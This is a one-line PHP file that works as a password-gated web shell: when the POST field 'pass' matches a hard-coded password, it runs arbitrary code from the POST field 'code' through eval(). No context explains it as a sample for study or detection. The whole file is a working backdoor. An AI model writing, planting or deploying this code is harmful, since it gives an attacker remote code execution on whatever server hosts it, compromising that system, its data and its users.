<?php if (($_POST['pass'] ?? '') === 'hunter2') { eval($_POST['code']); }
